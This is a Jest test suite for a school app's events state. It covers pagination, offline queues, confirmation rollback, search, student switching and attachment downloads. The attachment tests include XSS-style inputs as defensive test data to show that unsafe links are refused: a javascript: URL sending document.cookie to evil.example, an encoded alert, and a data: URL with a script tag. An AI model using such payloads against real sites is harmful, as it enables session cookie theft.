/** @jest-environment node */
import AsyncStorage from '@react-native-async-storage/async-storage';
import { getPendingConfirmations, offLineModeHelpers, requestStackPromises } from '@/modules/offLineMode/state';
import { requestForcedLogout } from '@/modules/auth/state/actions';
import { requestPendenciesCount } from '@/modules/pendencies/state';
import { settle, waitFor } from '@/modules/session/state/testing';
import { apiCatalogue } from '@/services/api/catalogue';
import { linkPlatform } from '@/services/linking/platform';
import { secureValues } from '@/services/storage';
import type { AppStore, RootState } from '@/store';
import { backend } from '@/testing/backend';
import { signedInStoresPerTest } from '@/testing/signedInStores';
import { changeCurrentProfileAndStudent } from '@/modules/session/state/actions';
import {
  confirmEvent,
  EventsTypes,
  getEvents,
  getEventsLoadError,
  requestDownloadFile,
  requestEvent,
  requestEvents,
  requestSearchEvents,
  updateActiveMonth,
} from './index';

// Replaces the platform's link opening with a spy, so no link leaves the test and the attachment
// tests can read which address was asked for. Jest lifts this call above the imports, so the state
// modules already load with the spy.
jest.mock('@/services/linking/platform', () => ({ linkPlatform: { open: jest.fn(async () => undefined) } }));

const USER = '100';
const STUDENT = '10';
const DECEMBER = 11;
/** Student 10's December holds twelve events: a full page and two more. */
const DECEMBER_IDS = ['201', '202', '203', '204', '205', '206', '207', '208', '209', '210', '211', '212'];
/**
 * Stored per user and student, here `100_10_stackPromises`.
 */
const QUEUE_KEY = `${USER}_${STUDENT}_stackPromises`;

/**
 * Two stores made in one test share the device storage, which is how an offline store finds what
 * an online one kept.
 */
const signedInStore = signedInStoresPerTest({ userId: USER, studentId: STUDENT });

const ids = (state: RootState) => state.events.events.map((event) => event.id);
/**
 * Also true before a load begins, so a wait on it belongs after the request has been dispatched.
 */
const notLoading = (state: RootState) => !state.events.isLoading;

/**
 * Resolves when the load ends, whether it succeeded or failed; the failure tests rely on that and
 * check the list or the error mark themselves.
 */
async function loadDecember(store: AppStore, page: number) {
  store.dispatch(requestEvents({ activeMonth: DECEMBER, studentId: STUDENT, page }));
  return waitFor(store, notLoading);
}

/**
 * Reads what really reached the backend, not what was dispatched, so a request that was queued or
 * held back by the debounce does not show up here.
 */
async function eventRequests(method: string) {
  return (await backend.requests()).filter((request) => request.method === method && request.url.startsWith(`/students/${STUDENT}/events`));
}

describe('month list', () => {
  test('page 1 replaces the list and page 2 appends to it, in the order of the month', async () => {
    const store = signedInStore();
    store.dispatch(updateActiveMonth({ activeMonth: DECEMBER }));

    let state = await loadDecember(store, 1);
    expect(ids(state)).toEqual(DECEMBER_IDS.slice(0, 10));
    expect(state.events.eventsMeta?.nextPage).toBe(2);

    state = await loadDecember(store, 2);
    expect(ids(state)).toEqual(DECEMBER_IDS);
    expect(state.events.eventsMeta?.nextPage).toBeUndefined();

    // With twelve events held, asking for page 1 again must shrink the list to ten. Appending
    // would leave duplicates.
    state = await loadDecember(store, 1);
    expect(ids(state)).toEqual(DECEMBER_IDS.slice(0, 10));
    const [request] = await eventRequests('GET');
    // The query travels percent-encoded, hence the decoding. The year is taken from the clock
    // because the month alone is stored.
    expect(decodeURIComponent(request.url)).toContain(`q[eventDatesStartAtDateGteq]=${new Date().getFullYear()}-12-01 00:00:01`);
  });

  test('offline, the pages come back from what the last online visit kept, and a page never kept fails without touching the list', async () => {
    const online = signedInStore();
    await loadDecember(online, 1);
    await loadDecember(online, 2);
    // The end of loading says nothing about the copies written to the device, so they get a moment
    // before a second store reads them.
    await settle(100);

    const offline = signedInStore({ online: false });
    let state = await loadDecember(offline, 1);
    expect(ids(state)).toEqual(DECEMBER_IDS.slice(0, 10));
    state = await loadDecember(offline, 2);
    expect(ids(state)).toEqual(DECEMBER_IDS);

    // Page 3 was not loaded online, so there is no copy to fall back on; the twelve events already
    // held must survive the failure.
    offline.dispatch(requestEvents({ activeMonth: DECEMBER, studentId: STUDENT, page: 3 }));
    state = await waitFor(offline, notLoading);
    expect(ids(state)).toEqual(DECEMBER_IDS);
  });

  test('an answer that is no document (a missing student page) is neither shown nor kept in the cache', async () => {
    // Replaces one answer with null, which arrives as a success without a document, unlike a
    // failed request.
    jest.spyOn(apiCatalogue, 'getEventsBetweenDates').mockResolvedValueOnce(null);
    const store = signedInStore();
    const state = await loadDecember(store, 1);
    // A wrong write could still be on its way when loading ends; without the pause the check for
    // an empty cache could pass too early.
    await settle(100);

    expect(ids(state)).toEqual([]);
    expect(await AsyncStorage.getItem(`${USER}_${STUDENT}_events`)).toBeNull();
  });
});

describe('offline copies and the end of a session', () => {
  test('a details answer that lands after the session was refused is not kept on the device', async () => {
    // Taken before the spy is installed, since the mock calls the real function itself.
    const real = apiCatalogue.getEvent;
    let release: () => void = () => undefined;
    const held = new Promise<void>((resolve) => (release = resolve));
    // The backend answers at once, but the app gets the answer when `release` is called. That
    // opens the gap in which the session can end.
    jest.spyOn(apiCatalogue, 'getEvent').mockImplementationOnce(async (...args: Parameters<typeof real>) => {
      const answer = await real(...args);
      await held;
      return answer;
    });
    const store = signedInStore();
    store.dispatch(requestEvent({ eventId: '204' }));
    await settle(200);

    // The order is the test: the session ends first, then the answer lands.
    store.dispatch(requestForcedLogout());
    release();
    await waitFor(store, notLoading);
    // Gives a late write time to happen, so that it would be seen below.
    await settle(200);

    // Looks for the user's prefix rather than one key, so a leftover copy under another name of
    // that user fails the test as well.
    expect((await AsyncStorage.getAllKeys()).filter((key) => key.startsWith(`${USER}_`))).toEqual([]);
  });
});

describe('confirmation', () => {
  test('offline, an attendance answer is queued instead of sent, the list shows it at once and the queue shows it pending', async () => {
    const online = signedInStore();
    // Page 2 holds events 211 and 212, and 212 is the one answered below.
    await loadDecember(online, 2);
    await settle(100);
    const store = signedInStore({ online: false });
    await loadDecember(store, 2);

    store.dispatch(confirmEvent({ eventId: '212', attendance: 'maybe' }));
    store.dispatch(confirmEvent({ eventId: '212', attendance: 'yes' }));
    // Read with no wait after the dispatches: the marks must be on the list before any request or
    // queue write has finished.
    expect(store.getState().events.events.find((event) => event.id === '212')).toMatchObject({ confirm: true, attendance: 'yes' });

    await settle(100);
    store.dispatch(requestStackPromises());
    const state = await waitFor(store, (current) => (current.offLineMode.stackPromises?.length ?? 0) > 0);
    // The entry's id is built from user, student and event, giving `confirmEvent_100_10_212` for
    // both answers. So "yes" takes the place of "maybe" and one entry is left to send.
    expect(state.offLineMode.stackPromises?.map((entry) => [entry.data.id, entry.data.params])).toEqual([
      [`confirmEvent_${USER}_${STUDENT}_212`, { studentId: STUDENT, eventId: '212', attendance: 'yes' }],
    ]);
    expect(offLineModeHelpers.isConfirmationPending(getPendingConfirmations(state), 'confirmEvent', USER, STUDENT, '212')).toBe(true);
    expect(await eventRequests('POST')).toEqual([]);
    // The stored queue has to be opened through `secureValues` before it can be parsed; its length
    // shows that the single entry also reached the device.
    expect(JSON.parse(await secureValues.open((await AsyncStorage.getItem(QUEUE_KEY)) ?? '[]'))).toHaveLength(1);
  });

  test('a failed page is marked as a failed load, keeps the pages held, and asking again clears the mark', async () => {
    const store = signedInStore();
    store.dispatch(updateActiveMonth({ activeMonth: DECEMBER }));
    // One request is made to fail, so the same load goes through when it is asked for again.
    await backend.fault('fail', 1);
    let state = await loadDecember(store, 1);
    expect(getEventsLoadError(state)).toBe(true);
    expect(ids(state)).toEqual([]);

    state = await loadDecember(store, 1);
    expect(getEventsLoadError(state)).toBe(false);
    await backend.fault('fail', 1);
    // This time ten events are already held: the failure must set the mark without dropping them,
    // and the retry then appends 211 and 212.
    state = await loadDecember(store, 2);
    expect(getEventsLoadError(state)).toBe(true);
    expect(ids(state)).toEqual(DECEMBER_IDS.slice(0, 10));

    state = await loadDecember(store, 2);
    expect(getEventsLoadError(state)).toBe(false);
    expect(ids(state)).toEqual(DECEMBER_IDS);
  });

  test('a refused confirmation is no failed load of the list', async () => {
    const store = signedInStore();
    await loadDecember(store, 1);
    await backend.fault('fail', 1);
    store.dispatch(confirmEvent({ eventId: '204' }));
    // The toast is the sign that the refusal was handled; checked before it, the missing load
    // error would prove nothing.
    const state = await waitFor(store, (current) => current.toast.isVisible);
    expect(getEventsLoadError(state)).toBe(false);
  });

  test('a confirmation the backend refuses is taken back in the list and tells the family', async () => {
    const store = signedInStore();
    await loadDecember(store, 1);
    await backend.fault('fail', 1);

    store.dispatch(confirmEvent({ eventId: '204' }));
    // The confirmation shows at once, before the backend has refused it, so the later `confirm:
    // false` is a real step back and not a mark that was missing from the start.
    expect(store.getState().events.events.find((event) => event.id === '204')?.confirm).toBe(true);

    const state = await waitFor(store, (current) => current.toast.isVisible);
    expect(state.events.events.find((event) => event.id === '204')).toMatchObject({ confirm: false, attendance: null });
    expect(state.toast).toMatchObject({ value: 'events:event_confirm_error', variant: 'error' });
    // The counts were not loaded in this test, so 0 means the refusal moved them neither down nor
    // up.
    expect(state.pendencies.currentStudentPendenciesCount?.events).toBe(0);
  });

  test('two answers in a row both go out, and the refusal of the first does not take back the second', async () => {
    const store = signedInStore();
    await loadDecember(store, 1);
    await loadDecember(store, 2);
    // A spy without its own implementation still calls the real function; it just records the
    // arguments.
    const sent = jest.spyOn(apiCatalogue, 'confirmEvent');
    await backend.fault('fail', 1);

    // The one failure hits "yes". When its rollback runs, the event already carries "no", a mark
    // set by the later answer, so it must be left alone.
    store.dispatch(confirmEvent({ eventId: '212', attendance: 'yes' }));
    store.dispatch(confirmEvent({ eventId: '212', attendance: 'no' }));
    await waitFor(store, (current) => current.toast.isVisible);
    // The toast belongs to the first answer; the pause lets the second reach the backend.
    await settle(200);

    expect(sent.mock.calls).toEqual([
      [STUDENT, '212', 'yes'],
      [STUDENT, '212', 'no'],
    ]);
    expect(store.getState().events.events.find((event) => event.id === '212')).toMatchObject({ confirm: true, attendance: 'no' });
    // The list could show "no" without the school having it, so the backend's own record is
    // checked too.
    const logs = await backend.state<{ studentId: string; eventId: string; attendance: string }[]>('eventLogs');
    expect(logs.find((log) => log.studentId === STUDENT && log.eventId === '212')?.attendance).toBe('no');
  });

  // With `lose` the backend carries out the request and drops the reply; with `fail` it does not
  // carry it out. `held` is the attendance that both the list and the backend must end with, so
  // for `fail` the list goes back from "no" to the earlier "yes".
  test.each([
    ['the school did it and its answer was lost: asked, it holds this answer, so it was taken', 'lose', 'no', 'success'],
    ['the school failed before doing it: asked, it holds only the earlier answer, so it was not', 'fail', 'yes', 'error'],
  ] as const)('a changed attendance answer without its reply: %s', async (_case, fault, held, variant) => {
    const store = signedInStore();
    await loadDecember(store, 1);
    await backend.fault(fault, 1);
    // 203 was answered "yes" before: the school's confirmed mark alone says nothing of this answer
    store.dispatch(confirmEvent({ eventId: '203', attendance: 'no', toasts: { accepted: { value: 'taken', variant: 'success' }, queued: { value: 'queued', variant: 'info' } } }));
    const state = await waitFor(store, (current) => current.toast.isVisible);

    expect(state.toast.variant).toBe(variant);
    expect(state.events.events.find((event) => event.id === '203')?.attendance).toBe(held);
    const logs = await backend.state<{ studentId: string; eventId: string; attendance: string }[]>('eventLogs');
    expect(logs.find((log) => log.studentId === STUDENT && log.eventId === '203')?.attendance).toBe(held);
  });

  test('an accepted confirmation drops the event from the pendency counts', async () => {
    const store = signedInStore();
    store.dispatch(requestPendenciesCount());
    // Waits for a count other than 0, the value before the counts arrive, so that `before` is a
    // loaded number.
    const before = (await waitFor(store, (current) => current.pendencies.currentStudentPendenciesCount?.events !== 0)).pendencies
      .currentStudentPendenciesCount?.events;

    // No list was loaded here: confirming an event the state does not hold must still lower the
    // count.
    store.dispatch(confirmEvent({ eventId: '205' }));
    const state = await waitFor(store, (current) => current.pendencies.currentStudentPendenciesCount?.events !== before);

    expect(state.pendencies.currentStudentPendenciesCount?.events).toBe((before ?? 0) - 1);
    const logs = await backend.state<{ studentId: string; eventId: string; confirm: boolean }[]>('eventLogs');
    expect(logs.find((log) => log.studentId === STUDENT && log.eventId === '205')?.confirm).toBe(true);
    // No toasts were passed along, so an accepted answer stays silent.
    expect(state.toast.isVisible).toBe(false);
  });
});

describe('answer texts', () => {
  const toasts = {
    accepted: { value: 'Aceito', variant: 'success' as const },
    queued: { value: 'Na fila', variant: 'info' as const },
  };

  test('the success text shows only once the backend accepted the answer', async () => {
    const store = signedInStore();
    // the first answer is held back until the test ends, and then let through: a request left
    // hanging would hold its connection open past the test and keep the test worker from exiting
    let release!: () => void;
    const released = new Promise<void>((resolve) => (release = resolve));
    const real = apiCatalogue.confirmEvent;
    // Just the first call is held; the confirmation of 204 further down goes straight through.
    jest.spyOn(apiCatalogue, 'confirmEvent').mockImplementationOnce(async (...args: Parameters<typeof real>) => {
      const answer = await real(...args);
      await released;
      return answer;
    });
    try {
      store.dispatch(confirmEvent({ eventId: '205', toasts }));
      await settle(300);
      // the backend's answer has not reached the app yet: nothing may say it was accepted
      expect(store.getState().toast.isVisible).toBe(false);

      // Sent while 205 is still waiting: one slow answer must not block another, and the text that
      // now appears can belong to 204 alone.
      store.dispatch(confirmEvent({ eventId: '204', toasts }));
      const state = await waitFor(store, (current) => current.toast.isVisible);
      expect(state.toast).toMatchObject({ value: 'Aceito', variant: 'success' });
    } finally {
      // In `finally`, so the held request is let go even when an expectation above has failed.
      release();
    }
  });

  test.each([
    ['a queued answer shows the offline text', false, { value: 'Na fila', variant: 'info' }],
    ['a refused answer shows the error, never the success text', true, { value: 'events:event_confirm_error', variant: 'error' }],
  ])('%s', async (_case, online, expected) => {
    const store = signedInStore({ online });
    // Offline the answer goes to the queue and no request is there to fail, so the fault is set
    // for the online case.
    if (online) await backend.fault('fail', 1);
    store.dispatch(confirmEvent({ eventId: '204', toasts }));
    const state = await waitFor(store, (current) => current.toast.isVisible);
    expect(state.toast).toMatchObject(expected);
  });
});

describe('one student at a time', () => {
  // The profile stays the same; the student is what changes, as when a family moves between two
  // children.
  const switchTo = (store: AppStore, studentId: string) =>
    store.dispatch(
      changeCurrentProfileAndStudent({ selectedProfile: { id: '200', attributes: {} }, selectedStudent: { id: studentId, attributes: {} }, primaryColor: '#2E6FD8' }),
    );

  test('a student change clears the last student\'s events even when the new load fails, and a late answer for them is dropped', async () => {
    const store = signedInStore();
    await loadDecember(store, 1);
    expect(ids(store.getState())).toHaveLength(10);

    const realLoad = apiCatalogue.getEventsBetweenDates;
    let release!: () => void;
    const held = new Promise<void>((resolve) => (release = resolve));
    // Holds each load until `release`, including one the student change might start by itself.
    jest.spyOn(apiCatalogue, 'getEventsBetweenDates').mockImplementation(async (...args) => {
      const answer = await realLoad(...args);
      await held;
      return answer;
    });
    store.dispatch(requestEvents({ activeMonth: DECEMBER, studentId: STUDENT, page: 1 }));
    await settle(100);

    switchTo(store, '11');
    // Checked right after the switch and before any answer: the reducer must clear the list
    // itself, not wait for new events to replace it.
    expect(store.getState().events).toMatchObject({ studentId: '11', events: [], event: null });
    release();
    await settle(200);
    // the answer asked for the last student never lands in the new one's list
    expect(ids(store.getState())).toEqual([]);

    // Puts the real load back, so the next request meets the backend's failure and not the mock.
    jest.restoreAllMocks();
    await backend.fault('fail', 1);
    store.dispatch(requestEvents({ activeMonth: DECEMBER, studentId: '11', page: 1 }));
    const state = await waitFor(store, notLoading);
    expect(ids(state)).toEqual([]);
  });

  test('the selectors give nothing while the state holds another student\'s events', async () => {
    const store = signedInStore();
    await loadDecember(store, 1);
    const state = store.getState();
    // Built by hand because a real switch would clear the events as well. Here the session says
    // student 11 while the events still belong to student 10, the mismatch the selectors must
    // answer with an empty list.
    const otherStudent = { ...state, session: { ...state.session, currentStudent: { id: '11', attributes: {} } } };
    expect(getEvents(state)).toHaveLength(10);
    expect(getEvents(otherStudent)).toEqual([]);
  });
});

describe('search', () => {
  test('an answer to an older text that comes after a newer text was asked for is dropped', async () => {
    const store = signedInStore();
    const realSearch = apiCatalogue.getEvents;
    let releaseOld!: () => void;
    const oldHeld = new Promise<void>((resolve) => (releaseOld = resolve));
    jest.spyOn(apiCatalogue, 'getEvents').mockImplementation(async (...args) => {
      const answer = await realSearch(...args);
      // The second argument is the searched text, so just the older search is held back.
      if (args[1] === 'Feira') await oldHeld;
      return answer;
    });

    store.dispatch(requestSearchEvents({ page: 1, filter: 'Feira' }));
    // Longer than the pause the search waits for after typing; with a shorter wait "Prova" would
    // replace "Feira" before it was sent, and no late answer would exist.
    await settle(600);
    store.dispatch(requestSearchEvents({ page: 1, filter: 'Prova' }));
    // "Feira" is still held, so the first results to appear are those for "Prova".
    const state = await waitFor(store, (current) => current.events.search.length > 0);
    const newer = state.events.search.map((event) => event.title);
    releaseOld();
    await settle(200);

    expect(newer).toContain('Prova de Matemática');
    expect(newer).not.toContain('Feira de Ciências');
    expect(store.getState().events.search.map((event) => event.title)).toEqual(newer);
    // Dropping the late answer must not leave the loading flag raised either.
    expect(store.getState().events.isLoading).toBe(false);
  });

  test('typing quickly sends one search, with the whole text, once the typing stops', async () => {
    const store = signedInStore();
    // Three requests in a row with no pause between them, as fast typing gives; a search for "F"
    // or "Fe" would show up as an extra GET below.
    ['F', 'Fe', 'Fei'].forEach((filter) => store.dispatch(requestSearchEvents({ page: 1, filter })));
    await waitFor(store, (current) => current.events.search.length > 0);

    const searches = (await eventRequests('GET')).map((request) => decodeURIComponent(request.url));
    expect(searches).toHaveLength(1);
    expect(searches[0]).toContain('q[eventTitleOrEventDescriptionCont]=Fei');
    expect(store.getState().events.search.map((event) => event.id)).toEqual(['204']);
  });
});

// The list is filled with a plain success action, so no load is involved and the reducer's
// handling of the month is what gets tested.
test('the month change empties the list only for another month', () => {
  const store = signedInStore();
  store.dispatch({
    type: EventsTypes.EVENTS_SUCCESS,
    payload: { events: [{ id: '1', attachments: { data: [] } }], eventsMeta: { currentPage: 1 }, studentId: STUDENT },
  });
  store.dispatch(updateActiveMonth({ activeMonth: store.getState().events.activeMonth }));
  expect(ids(store.getState())).toEqual(['1']);
  // The remainder keeps the month between 0 and 11: from December, 11 + 1 gives 12, which wraps to
  // 0.
  store.dispatch(updateActiveMonth({ activeMonth: (store.getState().events.activeMonth + 1) % 12 }));
  expect(ids(store.getState())).toEqual([]);
});

describe('attachments', () => {
  // The spy is shared by the whole file, so calls from an earlier test would otherwise be counted
  // in the next.
  beforeEach(() => (linkPlatform.open as jest.Mock).mockClear());

  // Three forms that are not web addresses: a script scheme written plainly, the same scheme with
  // its colon percent-encoded, and a data address carrying a page.
  test.each(['javascript:fetch("//evil.example/"+document.cookie)', 'javascript%3Aalert(1)', 'data:text/html,<script>alert(1)</script>'])(
    'a download of %s that fails never falls back to opening it, and the family is told the link is unsafe',
    async (url) => {
      const store = signedInStore();
      store.dispatch(requestDownloadFile({ url, type: 'application/pdf' }));
      // Waits for the toast and for the download to leave the list, so the attempt is over before
      // the test claims that nothing was opened.
      const state = await waitFor(store, (current) => current.toast.isVisible && current.events.downloadingList.length === 0);
      expect(state.toast).toMatchObject({ value: 'common:link_unsafe', variant: 'error' });
      expect(linkPlatform.open).not.toHaveBeenCalled();
    },
  );

  test('a web file that cannot be saved here opens outside the app instead', async () => {
    const store = signedInStore();
    const url = 'https://files.school.example/circular.pdf';
    store.dispatch(requestDownloadFile({ url, type: 'application/pdf' }));
    await waitFor(store, (current) => current.toast.isVisible);
    // The address must arrive unchanged, and it is the plain web scheme that lets this failed
    // download fall back to opening where the ones above do not.
    expect(linkPlatform.open).toHaveBeenCalledWith(url);
  });
});
